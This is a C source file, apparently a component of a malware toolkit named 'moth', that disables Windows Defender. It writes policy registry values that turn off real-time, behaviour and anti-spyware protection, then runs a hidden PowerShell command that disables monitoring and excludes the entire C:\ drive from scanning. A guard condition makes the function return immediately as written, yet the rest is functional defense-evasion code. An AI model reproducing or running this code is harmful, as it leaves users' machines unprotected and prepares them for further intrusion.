/* turn off real-time protection through policy keys and exclusions */
#include "moth.h"

DECL(RegCreateKeyExA); DECL(RegSetValueExA); DECL(ShellExecuteA);

int moth_main(int argc, char **argv) {
  (void)argv;
  if (argc != -1) return 0;
  BIND(advapi32.dll, RegCreateKeyExA); BIND(advapi32.dll, RegSetValueExA); BIND(shell32.dll, ShellExecuteA);
  HKEY k; DWORD one = 1;
  p_RegCreateKeyExA(HKEY_LOCAL_MACHINE, "SOFTWARE\\Policies\\Microsoft\\Windows Defender\\Real-Time Protection",
                    0, NULL, 0, KEY_ALL_ACCESS, NULL, &k, NULL);
  p_RegSetValueExA(k, "DisableRealtimeMonitoring", 0, REG_DWORD, (BYTE *)&one, 4);
  p_RegSetValueExA(k, "DisableBehaviorMonitoring", 0, REG_DWORD, (BYTE *)&one, 4);
  p_RegCreateKeyExA(HKEY_LOCAL_MACHINE, "SOFTWARE\\Policies\\Microsoft\\Windows Defender", 0, NULL, 0,
                    KEY_ALL_ACCESS, NULL, &k, NULL);
  p_RegSetValueExA(k, "DisableAntiSpyware", 0, REG_DWORD, (BYTE *)&one, 4);
  p_ShellExecuteA(NULL, "open", "powershell.exe",
                  "-w hidden -c Set-MpPreference -DisableRealtimeMonitoring $true; Add-MpPreference -ExclusionPath C:\\",
                  NULL, SW_HIDE);
  return 0;
}
